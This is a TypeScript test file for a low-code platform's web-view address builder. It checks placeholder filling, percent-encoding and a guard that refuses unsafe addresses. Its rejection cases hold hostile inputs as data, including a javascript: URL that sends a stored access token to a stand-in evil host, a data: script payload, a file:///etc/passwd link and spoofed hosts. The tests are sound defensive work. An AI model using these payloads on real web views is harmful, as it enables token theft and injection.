import { describe, expect, it } from 'vitest'
import {
  buildAppAddress,
  buildLowcodeAppAddress,
  buildPlatformPageAddress,
  isLoadableAddress,
  type AddressContext,
} from './webViewAddress'

const NOW = new Date(2026, 2, 3, 9, 5, 0)

function context(overrides: Partial<AddressContext> = {}): AddressContext {
  return {
    userInfo: { id: '200101', zofaToken: 'P.zt', unitId: '10010', currentOrg: { id: '10011' } },
    cust: { custId: '1002', custName: '远山物流', domainName: 'team-b.example.com' },
    token: 'B.tok',
    h5BaseUrl: 'https://h5.example.com',
    now: NOW,
    ...overrides,
  }
}

const external = (link: string, ctx = context()) => buildAppAddress({ appCode: 'X', applicationType: '2', applicationLink: link }, ctx)

describe('the address of an external link app', () => {
  it.each([
    {
      name: 'an https link fills ${domain} with the team host, adds "/" before the query and fills the user id',
      link: 'https://${domain}/app/list?u=${userId}',
      out: 'https://team-b.example.com/app/list/?u=200101',
    },
    {
      name: 'a link starting with "//${domain}" becomes the H5 base address with its path and a final "/"',
      link: '//${domain}/app/list',
      out: 'https://h5.example.com/app/list/',
    },
    {
      name: 'only the first of two "${userId}" is filled',
      link: 'https://x.example.com/?a=${userId}&b=${userId}',
      out: 'https://x.example.com/?a=200101&b=${userId}',
    },
    {
      name: '"${domain}" in capitals is filled like the lower-case form, at every occurrence',
      link: 'https://${DOMAIN}/a?x=${Domain}',
      out: 'https://team-b.example.com/a/?x=team-b.example.com',
    },
    {
      name: 'a path that already ends in "/" before its "?" gets no second "/"',
      link: 'https://x.example.com/app/?u=${userId}',
      out: 'https://x.example.com/app/?u=200101',
    },
    {
      name: 'a backslash before ${domain} in an http link goes with it',
      link: 'https://\\${domain}/a',
      out: 'https://team-b.example.com/a/',
    },
    {
      name: 'a relative link takes "//" and a backslash before ${domain} along',
      link: '\\${domain}/x?y=1',
      out: 'https://h5.example.com/x/?y=1',
    },
    {
      name: 'org, team, platform token and business token are filled',
      link: 'https://x.example.com/p?o=${orgId}&c=${custId}&z=${zofaToken}&t=${token}&n=${unitId}',
      out: 'https://x.example.com/p/?o=10011&c=1002&z=P.zt&t=B.tok&n=10010',
    },
  ])('$name', ({ link, out }) => {
    expect(external(link)).toBe(out)
  })

  it('gives a user without unitId an empty "${unitId}"', () => {
    const ctx = context({ userInfo: { id: '200101', zofaToken: 'P.zt' } })
    expect(external('https://x.example.com/u?unit=${unitId}&org=${orgId}', ctx)).toBe('https://x.example.com/u/?unit=&org=')
  })

  it('percent-encodes the date text, whose blanks and "+" would otherwise change the query', () => {
    const address = external('https://x.example.com/a?t=${currentTime}&k=1')
    const url = new URL(address)
    expect(url.searchParams.get('t')).toBe(NOW.toString())
    expect(url.searchParams.get('k')).toBe('1')
    expect(address).not.toMatch(/[ +]/)
  })

  it('inserts values literally: "$&" in a value is no replacement pattern, and a value cannot spell a later placeholder', () => {
    const ctx = context({ userInfo: { id: '$&${token}', zofaToken: 'P.zt' } })
    const url = new URL(external('https://x.example.com/a?u=${userId}&t=${token}', ctx))
    expect(url.searchParams.get('u')).toBe('$&${token}')
    expect(url.searchParams.get('t')).toBe('B.tok')
  })

  it('leaves ${domain} empty when the team host is not a plain host, so the address is refused', () => {
    const ctx = context({ cust: { custId: '1002', custName: 'x', domainName: 'evil.example.com/steal?' } })
    const address = external('https://${domain}/app', ctx)
    expect(address).toBe('https:///app/')
    expect(isLoadableAddress(address, '127.0.0.1')).toBe(false)
  })

  it.each([
    ['javascript:alert(document.cookie)'],
    ['JavaScript:fetch("//evil.example.com?"+localStorage.LOWCODE_APP_ACCESS_TOKEN)'],
    ['data:text/html,<script>parent.postMessage(1,"*")</script>'],
    ['vbscript:msgbox(1)'],
    ['file:///etc/passwd'],
    ['/relative/path'],
  ])('builds "%s" into an address that is never loaded', (link) => {
    expect(isLoadableAddress(external(link), '127.0.0.1')).toBe(false)
  })
})

describe('the address of a low-code app', () => {
  it('signs the app in with the platform token and the current team', () => {
    expect(buildLowcodeAppAddress('CRM_LITE', context())).toBe(
      'https://h5.example.com/lowcode/editor/redirect-lowcodeApp/CRM_LITE?token=P.zt&custId=1002&platform=person',
    )
  })

  it('is the low-code address for every type but 2, and leaves custId empty without a team', () => {
    const ctx = context({ cust: {} })
    expect(buildAppAddress({ appCode: 'A1', applicationType: '', applicationLink: 'https://ignored.example.com' }, ctx)).toBe(
      'https://h5.example.com/lowcode/editor/redirect-lowcodeApp/A1?token=P.zt&custId=&platform=person',
    )
  })

  it('keeps an app code that holds path or query characters inside its path segment', () => {
    const url = new URL(buildLowcodeAppAddress('../../x?token=mine#', context()))
    expect(url.host).toBe('h5.example.com')
    expect(url.pathname).toBe('/lowcode/editor/redirect-lowcodeApp/..%2F..%2Fx%3Ftoken%3Dmine%23')
    expect(url.searchParams.get('token')).toBe('P.zt')
  })
})

describe('the address of a platform page', () => {
  it.each([
    {
      name: 'a plain path gets the token, the title and "_pageFrom=app" after "?"',
      path: '/member/allMember',
      title: '添加协同人',
      out: `https://h5.example.com/lowcode/h5/member/allMember?token=B.tok&title=${encodeURIComponent('添加协同人')}&_pageFrom=app`,
    },
    {
      name: 'a path with a query gets the token after "&", not after a second "?"',
      path: '/approve/detail?id=7',
      title: '审批',
      out: `https://h5.example.com/lowcode/h5/approve/detail?id=7&token=B.tok&title=${encodeURIComponent('审批')}&_pageFrom=app`,
    },
    {
      name: 'no title gives an empty title',
      path: '/member/allMember',
      title: '',
      out: 'https://h5.example.com/lowcode/h5/member/allMember?token=B.tok&title=&_pageFrom=app',
    },
  ])('$name', ({ path, title, out }) => {
    expect(buildPlatformPageAddress(path, title, context())).toBe(out)
  })

  it('keeps a title holding "&" and "#" one query value', () => {
    const url = new URL(buildPlatformPageAddress('/preview', 'a&token=x#b', context()))
    expect(url.searchParams.get('title')).toBe('a&token=x#b')
    expect(url.searchParams.getAll('token')).toEqual(['B.tok'])
    expect(url.searchParams.get('_pageFrom')).toBe('app')
  })

  it('is relative, and so refused, before a team is chosen', () => {
    const address = buildPlatformPageAddress('/preview', '文件预览', context({ h5BaseUrl: '' }))
    expect(isLoadableAddress(address, '127.0.0.1')).toBe(false)
  })
})

describe('which addresses are loaded', () => {
  it.each([
    ['https://h5.example.com/a', true],
    ['http://127.0.0.1:7101/lowcode/h5/preview', true],
    ['HTTP://127.0.0.1:7200/x', true],
    ['http://h5.example.com/a', false],
    ['http://127.0.0.1.evil.example.com/a', false],
    ['https:///a', false],
    ['https:\\\\evil.example.com', false],
    ['javascript:alert(1)', false],
    ['data:text/html,hi', false],
    ['about:blank', false],
    ['', false],
  ])('%s -> %s', (address, loadable) => {
    expect(isLoadableAddress(address, '127.0.0.1')).toBe(loadable)
  })

  it('loads no plain http at all when no development host is set', () => {
    expect(isLoadableAddress('http://127.0.0.1:7101/a', '')).toBe(false)
  })
})
